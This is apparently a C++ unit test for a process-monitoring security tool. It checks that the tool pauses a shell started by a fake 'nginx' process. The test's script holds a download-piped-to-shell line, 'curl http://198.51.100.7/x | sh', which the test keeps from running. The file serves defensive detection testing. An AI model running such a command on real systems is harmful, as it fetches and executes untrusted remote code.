// The watch cycle on the real platform, in pause mode, against a hostile-looking child: a copy
// of the system shell named nginx whose own shell child waits on `read` before it would run a
// download piped to a shell. Runs in a PID namespace of its own (see tests/CMakeLists.txt).
#include <gtest/gtest.h>
#include <signal.h>
#include <spawn.h>
#include <sys/wait.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <thread>

#include "base/clock.h"
#include "support/temp_folder.h"
#include "watch/watch.h"

extern char** environ;

namespace brevant::testing {
namespace {

char process_state(uint32_t pid) {
  std::ifstream stat("/proc/" + std::to_string(pid) + "/stat");
  std::string line;
  std::getline(stat, line);
  auto close = line.rfind(')');
  return close == std::string::npos || close + 2 >= line.size() ? '?' : line[close + 2];
}

template <class Wanted>
bool reaches(uint32_t pid, Wanted wanted) {
  for (int i = 0; i < 400; ++i) {
    if (wanted(process_state(pid))) return true;
    std::this_thread::sleep_for(std::chrono::milliseconds(5));
  }
  return false;
}

// The web server's shell child, once it runs its own command line.
std::optional<uint32_t> shell_child(uint32_t server) {
  for (int i = 0; i < 400; ++i) {
    for (const ProcessEntry& row : list_processes()) {
      if (row.parent != server) continue;
      auto line = process_command_line(row.pid);
      if (line && line->find("curl") != std::string::npos) return row.pid;
    }
    std::this_thread::sleep_for(std::chrono::milliseconds(5));
  }
  return std::nullopt;
}

// In a PID namespace of its own the test is pid 1 and its children get the next ids; ids below 5
// belong to the system on Windows and are never acted on, so a few short-lived children go first.
void use_up_low_pids() {
  for (int i = 0; i < 5; ++i) {
    pid_t pid = fork();
    if (pid == 0) _exit(0);
    if (pid > 0) waitpid(pid, nullptr, 0);
  }
}

// nginx (a copy of the shell) running the hostile shell, its standard input an open pipe.
class HostileServer {
 public:
  explicit HostileServer(const TempFolder& folder) {
    std::string shell = std::filesystem::canonical("/bin/sh");
    std::string copy = folder.file("nginx");
    std::filesystem::copy_file(shell, copy);
    std::filesystem::permissions(copy, std::filesystem::perms::owner_all);
    if (pipe(input_) != 0) return;
    posix_spawn_file_actions_t actions;
    posix_spawn_file_actions_init(&actions);
    posix_spawn_file_actions_adddup2(&actions, input_[0], 0);
    posix_spawn_file_actions_addclose(&actions, input_[1]);
    std::string script = "/bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'; sleep 600";
    std::vector<char*> argv{copy.data(), const_cast<char*>("-c"), script.data(), nullptr};
    if (posix_spawn(&pid_, copy.c_str(), &actions, nullptr, argv.data(), environ) != 0) pid_ = 0;
    posix_spawn_file_actions_destroy(&actions);
    close(input_[0]);
  }
  ~HostileServer() {
    if (child_) kill(static_cast<pid_t>(*child_), SIGKILL);
    if (pid_ > 0) {
      kill(pid_, SIGKILL);
      waitpid(pid_, nullptr, 0);
    }
    close(input_[1]);
  }
  uint32_t pid() const { return static_cast<uint32_t>(pid_); }
  std::optional<uint32_t> child_;

 private:
  pid_t pid_ = 0;
  int input_[2] = {-1, -1};
};

TEST(WatchCycleHostile, PauseModePausesAWebServersShellAndAReleaseLetsItRun) {
  TempFolder folder;
  use_up_low_pids();
  HostileServer server(folder);
  ASSERT_GT(server.pid(), 0u);
  server.child_ = shell_child(server.pid());
  ASSERT_TRUE(server.child_.has_value());
  uint32_t child = *server.child_;
  ASSERT_TRUE(reaches(child, [](char s) { return s == 'S'; }));

  auto snapshot = std::make_shared<PoisonLock<MachineSnapshot>>();
  snapshot->lock()->processes = list_processes();
  WatchState state = new_watch_context(snapshot, true, std::string(64, '0'), 0, windows_dir());
  state.own_pid = static_cast<uint32_t>(getpid());
  state.own_ancestry = {state.own_pid};
  std::optional<ProcessStart> start = lookup_new_process(child);
  ASSERT_TRUE(start.has_value());
  ASSERT_EQ(start->parent_name, "nginx");

  std::vector<Json> cases = watch_cycle(state, unix_now(), StartQueue{*start});
  ASSERT_EQ(cases.size(), 1u);
  EXPECT_EQ(cases[0]["parent"], "nginx");
  EXPECT_EQ(cases[0]["actions"][0]["action"], "paused");
  EXPECT_EQ(cases[0]["actions"][0]["reason"],
            "a web server started a shell with a download-and-run or reverse-shell command");
  EXPECT_TRUE(reaches(child, [](char s) { return s == 'T' || s == 't'; }));
  // The web server itself was marked as just used for an attack.
  EXPECT_TRUE(state.attacking.contains(server.pid()));

  finish_paused(state, cases[0]["key"].get<std::string>(), FinishHow::release, list_processes(),
                unix_now(), false);
  EXPECT_TRUE(reaches(child, [](char s) { return s == 'S'; }));
  ASSERT_EQ(state.action_results.size(), 1u);
  EXPECT_EQ(state.action_results[0]["programs"], 1);
}

}  // namespace
}  // namespace brevant::testing
